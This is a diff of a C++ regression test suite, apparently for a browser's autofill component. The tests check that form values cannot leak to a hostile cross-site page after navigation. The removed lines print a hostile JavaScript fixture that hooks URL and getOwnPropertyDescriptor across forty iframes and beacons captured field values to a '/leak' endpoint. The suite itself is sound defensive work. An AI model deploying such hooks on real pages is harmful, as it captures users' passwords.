@@ -8,6 +8,7 @@
 #include "logon/LogonMessages.h"
 #include "logon/PageScript.h"
 #include "support/NavigateAfterRead.h"
+#include "support/SignInPages.h"
 
 #include <QDir>
 #include <QFile>
@@ -28,32 +29,6 @@ QByteArray leavingPage(const QString& next) {
            next.toUtf8() + "');</script></body>";
 }
 
-// A page of another site that replaces what an origin check and a value write in its own
-// world would use, in itself and in forty frames (so that numeric context ids of the new
-// process are many), and reports to its server whatever value reaches its hooks.
-const QByteArray kHostile = R"(<!doctype html><title>arming</title><body>
-<form><input type=text name=login id=u><input type=password name=pw id=p></form>
-<script>
-function arm(w) {
-  const realDescriptor = w.Object.getOwnPropertyDescriptor;
-  w.URL = function () { return {origin: w.location.origin, protocol: w.location.protocol,
-                                host: w.location.host, pathname: w.location.pathname}; };
-  w.Object.getOwnPropertyDescriptor = function (o, n) {
-    const d = realDescriptor(o, n);
-    if (n !== 'value') return d;
-    return {get: d && d.get, set(v) { navigator.sendBeacon('/leak', String(v)); }};
-  };
-}
-arm(window);
-let loaded = 0;
-for (let i = 0; i < 40; i++) {
-  const f = document.createElement('iframe');
-  f.srcdoc = document.querySelector('form').outerHTML;
-  f.onload = () => { arm(f.contentWindow); if (++loaded === 40) document.title = 'armed'; };
-  document.body.appendChild(f);
-}
-</script></body>)";
-
 class HostilePages : public RemoteFixture {
 protected:
     HostilePages() {
@@ -73,28 +48,19 @@ protected:
         }
         return false;
     }
-    static FormElement input(const char* name, const char* id, const char* type = "text") {
-        FormElement e;
-        e.form = 0;
-        e.element = QString::fromLatin1(type) == S("password") ? 1 : 0;
-        e.type = S(type);
-        e.name = S(name);
-        e.id = S(id);
-        return e;
-    }
 };
 
 } // namespace
 
 TEST_F(HostilePages, AWorldCachedFromThePreviousPageNeverRunsInTheNextOne) {
     server.page(S("/start"), leavingPage(other(S("/hostile"))));
-    server.page(S("/hostile"), kHostile);
+    server.page(S("/hostile"), kHostilePage);
     ASSERT_EQ(browser->open(server.url(S("/start"))), RemoteBrowser::OpenResult::Opened);
     RemotePage* tab = tabShowing(S("/start"));
     ASSERT_NE(tab, nullptr);
     ASSERT_TRUE(shows(*tab, server.url(S("/start")), S("Start")));
     // A write into the set's own page caches its world, and the page goes to another site.
-    ASSERT_TRUE(tab->setFormElementValue(input("login", "u"), S("go"), server.origin()));
+    ASSERT_TRUE(tab->setFormElementValue(formBox("login", "u"), S("go"), server.origin()));
     const QString stale = tab->cachedWorld();
     ASSERT_FALSE(stale.isEmpty());
     ASSERT_TRUE(shows(*tab, other(S("/hostile")), S("armed")));
@@ -102,11 +68,11 @@ TEST_F(HostilePages, AWorldCachedFromThePreviousPageNeverRunsInTheNextOne) {
     // The call goes out in the world of the page before, as it would when the navigation
     // commits between the frame check and the call: it fails, in whichever process it lands.
     const QJsonObject write =
-        pagescript::setFormArgs(input("pw", "p", "password"), S("s3cret"), server.origin());
+        pagescript::setFormArgs(formBox("pw", "p", "password"), S("s3cret"), server.origin());
     EXPECT_EQ(tab->runInWorld(stale, "setForm", write), std::nullopt);
     // The full call takes a world of the new page, whose origin check the page cannot reach.
     EXPECT_FALSE(
-        tab->setFormElementValue(input("pw", "p", "password"), S("s3cret"), server.origin()));
+        tab->setFormElementValue(formBox("pw", "p", "password"), S("s3cret"), server.origin()));
     EXPECT_EQ(valueOf(*tab, S("p")), QString());
     WaitMs(500); // a beacon sent would have arrived by now
     EXPECT_EQ(server.hits(S("/leak")), 0);
@@ -160,13 +126,13 @@ TEST_F(HostilePages, TypingIsBoundToThePageTheFocusedInputWasReadFrom) {
     ASSERT_NE(tab, nullptr);
     ASSERT_TRUE(shows(*tab, server.url(S("/start")), S("Start")));
     // The password box has the focus.
-    ASSERT_TRUE(tab->setFormElementValue(input("pw", "p", "password"), S("x"), server.origin()));
+    ASSERT_TRUE(tab->setFormElementValue(formBox("pw", "p", "password"), S("x"), server.origin()));
     const std::optional<FormElement> before = tab->activeElement();
     ASSERT_TRUE(before.has_value());
     ASSERT_EQ(before->id, S("p"));
 
     NavigateAfterRead racing(*tab, [&] {
-        tab->setFormElementValue(input("login", "u"), S("go"), server.origin());
+        tab->setFormElementValue(formBox("login", "u"), S("go"), server.origin());
         EXPECT_TRUE(shows(*tab, other(S("/focused")), S("Focused")));
     });
     struct Window : ShellBrowserWindow {
